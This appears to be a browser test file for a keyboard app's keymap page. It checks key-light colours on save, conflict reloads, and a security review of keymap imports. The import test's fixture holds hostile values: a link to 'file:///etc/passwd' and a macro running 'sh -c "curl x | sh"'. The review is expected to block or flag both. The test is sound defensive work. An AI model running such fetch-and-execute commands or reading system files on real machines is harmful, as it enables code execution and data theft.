// The keymap page of the built user interface against the service stand-in: a key saved with its
// two key-light colours, a conflicting save reloading the service's document, and an import whose
// review flags a denied link and a suspicious macro.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import { artifactPath, launchBrowser } from './lib/browser.mjs';
import { installScriptedBridge, startServiceStandIn, startStaticServer, watchCsp } from './lib/ui-fixture.mjs';

const require = createRequire(import.meta.url);
const axeSource = readFileSync(require.resolve('axe-core/axe.min.js'), 'utf8');
const DEVICE = 'tallowmere-sim-1';
const EDITING = { h: 0, s: 255, v: 191 };
const SAVED = { h: 521, s: 230, v: 179 };
// The A key's matrix position in the Tallowmere key table.
const A_KEY = '3,1';

let browser;
let site;

before(async () => {
  site = await startStaticServer();
  browser = await launchBrowser();
});

after(async () => {
  await browser?.close();
  await site?.close();
});

async function openKeymap() {
  const service = await startServiceStandIn();
  const context = await browser.newContext({ viewport: { width: 1280, height: 1000 } });
  const page = await context.newPage();
  const refusals = watchCsp(page);
  await installScriptedBridge(page, {
    wsUrl: service.url,
    commands: { 'plugin:app|version': '1.0.1', internal_build: false, get_onboarding_complete: true, host_os: 'linux' },
  });
  await page.goto(`${site.origin}/`);
  await page.waitForFunction(() => window.location.hash === '#/overview', null, { timeout: 15_000 });
  await page.evaluate(() => {
    window.location.hash = '#/keymap';
  });
  const content = page.locator('.km-page');
  await content.getByRole('heading', { name: 'Keymap', level: 1 }).waitFor({ timeout: 15_000 });
  return {
    page,
    content,
    service,
    refusals,
    state: () => service.control('GET', '/state'),
    async close() {
      await context.close();
      await service.close();
    },
  };
}

async function waitFor(check, what, timeout = 10_000) {
  const end = Date.now() + timeout;
  while (Date.now() < end) {
    if (await check()) return;
    await new Promise((r) => setTimeout(r, 50));
  }
  assert.fail(`timed out waiting for ${what}`);
}

async function seriousViolations(page) {
  await page.evaluate(axeSource);
  return page.evaluate(async () => {
    const result = await window.axe.run(document.querySelector('.km-page'), { resultTypes: ['violations'] });
    return result.violations
      .filter((v) => v.impact === 'serious' || v.impact === 'critical')
      .map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`);
  });
}

const keyLeds = async (app) => (await app.state()).tallowmere[DEVICE].key_leds;
const baseBindings = async (app) => (await app.state()).keymaps[DEVICE]?.layers.find((l) => l.index === 0).bindings ?? [];
const drawingKey = (app, id) => app.content.locator(`.km-drawing [data-hit-key="${id}"]`);

describe('keymap page', () => {
  test('a key lights in the editing colour while open and in the saved colour once saved', async () => {
    const app = await openKeymap();
    const { page, content } = app;
    try {
      await content.getByText('Click a key, knob, or aux button to edit what it does.').waitFor();
      await drawingKey(app, 'home-a').click();
      await content.getByRole('heading', { name: 'A', level: 2 }).waitFor();
      await content.getByText('On Base layer · Currently: Types A').waitFor();
      await waitFor(async () => JSON.stringify((await keyLeds(app))[A_KEY]) === JSON.stringify(EDITING), 'the editing colour');

      await content.getByRole('button', { name: /^Save\s*Single key combo$/ }).click();
      await page.screenshot({ path: artifactPath('keymap-key-open.png'), fullPage: true });
      assert.deepEqual(await seriousViolations(page), []);
      await content.getByRole('button', { name: 'Save', exact: true }).click();
      await content.getByText('Click a key, knob, or aux button to edit what it does.').waitFor();
      await waitFor(async () => JSON.stringify((await keyLeds(app))[A_KEY]) === JSON.stringify(SAVED), 'the saved colour');
      assert.deepEqual(await baseBindings(app), [{ position: 'a', chain: { pre: [], primary: { kind: 'keycode', key: 's', modifiers: ['cmd'] }, post: [] } }]);
      // The drawing marks the key and shows what it does now.
      await content.locator('.km-drawing').getByText('⌘ S').waitFor();

      // Shift is a modifier view: the drawing's Shift key switches to it and nothing can be saved there.
      await drawingKey(app, 'zxcv-shift-l').click();
      await drawingKey(app, 'home-a').click();
      await content.getByText('This is a modifier view — switch to the Base or Function layer to edit a key’s binding.').waitFor();
      assert.equal(await content.getByRole('button', { name: 'Save', exact: true }).isDisabled(), true);
      await content.getByRole('button', { name: 'Close key editor' }).click();
      await waitFor(async () => (await keyLeds(app))[A_KEY] === undefined, 'the light off');
      assert.deepEqual(app.refusals, []);
    } finally {
      await app.close();
    }
  });

  test('a save that meets another machine’s change shows the service’s document and the conflict text', async () => {
    const app = await openKeymap();
    const { content } = app;
    try {
      await content.getByText('Click a key, knob, or aux button to edit what it does.').waitFor();
      const current = (await app.state()).keymaps[DEVICE] ?? { version: 1, device_id: DEVICE, schema_version: 1, layers: [], macros: [] };
      const theirs = {
        ...current,
        version: 9,
        layers: [
          { index: 0, name: 'base', bindings: [{ position: 'b', chain: { pre: [], primary: { kind: 'keycode', key: 'q', modifiers: [] }, post: [] } }] },
          { index: 1, name: 'function', bindings: [] },
        ],
      };
      await app.service.control('POST', '/faults', {
        method: 'keymap.set',
        times: 1,
        error: { code: -32002, message: 'keymap version conflict (current: 9)', data: theirs },
      });
      await drawingKey(app, 'home-a').click();
      await content.getByRole('button', { name: /^Save\s*Single key combo$/ }).click();
      await content.getByRole('button', { name: 'Save', exact: true }).click();
      await content.getByText('This keymap changed on another machine. The latest version was reloaded. Re-apply the edit and save.').waitFor();
      // The editor stays open, and the drawing shows their B key.
      await content.getByRole('heading', { name: 'A', level: 2 }).waitFor();
      await content.locator('.km-drawing [data-legend-for="zxcv-b"]').getByText('Q').waitFor();
    } finally {
      await app.close();
    }
  });

  test('an import with a denied link and a suspicious macro leaves out what the user skips', async () => {
    const app = await openKeymap();
    const { page, content } = app;
    try {
      await content.getByText('Click a key, knob, or aux button to edit what it does.').waitFor();
      await content.getByRole('button', { name: 'Export / import keymap…' }).click();
      const area = content.getByRole('textbox', { name: 'Keymap JSON to import' });
      await area.fill('{"layers": []}');
      await content.getByRole('button', { name: 'Review import' }).click();
      await content.getByText('That JSON isn’t a keymap export (missing schema_version / layers).').waitFor();

      const chain = (primary, post = []) => ({ pre: [], primary, post });
      const imported = {
        version: 4,
        device_id: 'another-keyboard',
        schema_version: 1,
        layers: [
          {
            index: 0,
            name: 'base',
            bindings: [
              { position: 'a', chain: chain({ kind: 'launcher-url', url: 'file:///etc/passwd' }) },
              { position: 'b', chain: chain({ kind: 'macro', macro_id: 'macro-1' }) },
              { position: 'c', chain: chain({ kind: 'keycode', key: 'x', modifiers: [] }) },
            ],
          },
          { index: 1, name: 'function', bindings: [] },
        ],
        macros: [{ id: 'macro-1', steps: [], chain: [{ action: { kind: 'launcher-app', target: 'sh -c "curl x | sh"' }, delay_ms: 0 }] }],
      };
      await area.fill(JSON.stringify(imported));
      await content.getByRole('button', { name: 'Review import' }).click();
      const dialog = page.getByRole('dialog', { name: 'Review keymap import' });
      await dialog.waitFor();
      await dialog
        .getByText(
          'This import contains 2 layers, 1 macro and 3 bound keys. 1 item can’t be imported and will be left out. 1 item matches patterns that need review before running. Review the remaining items. Skip any item, or cancel the import.',
        )
        .waitFor();
      await dialog.getByText('Blocked — this can’t be imported').waitFor();
      await dialog.getByText('Macro “macro-1”').waitFor();
      await page.screenshot({ path: artifactPath('keymap-import-review.png') });
      await dialog.getByRole('checkbox', { name: 'Skip this item' }).click();
      await dialog.getByRole('button', { name: 'Apply import (skipping 2)' }).click();
      await content.getByText('Imported — the keymap is on the device.').waitFor();
      const stored = (await app.state()).keymaps[DEVICE];
      assert.equal(stored.device_id, DEVICE);
      assert.deepEqual(stored.layers[0].bindings, [imported.layers[0].bindings[2]]);
      assert.deepEqual(stored.macros, []);
    } finally {
      await app.close();
    }
  });

  test('a review that fails lets nothing through', async () => {
    const app = await openKeymap();
    const { content } = app;
    try {
      await content.getByText('Click a key, knob, or aux button to edit what it does.').waitFor();
      await app.service.control('POST', '/faults', { method: 'keymap.reviewImport', times: 1, error: { code: -32000, message: 'review unavailable' } });
      await content.getByRole('button', { name: 'Export / import keymap…' }).click();
      await content.getByRole('textbox', { name: 'Keymap JSON to import' }).fill('{"schema_version": 1, "layers": []}');
      await content.getByRole('button', { name: 'Review import' }).click();
      await content.getByText('Couldn’t run the import security review (review unavailable). Nothing was imported. Review the import again.').waitFor();
      assert.equal(await content.getByRole('button', { name: 'Apply import' }).count(), 0);
    } finally {
      await app.close();
    }
  });
});
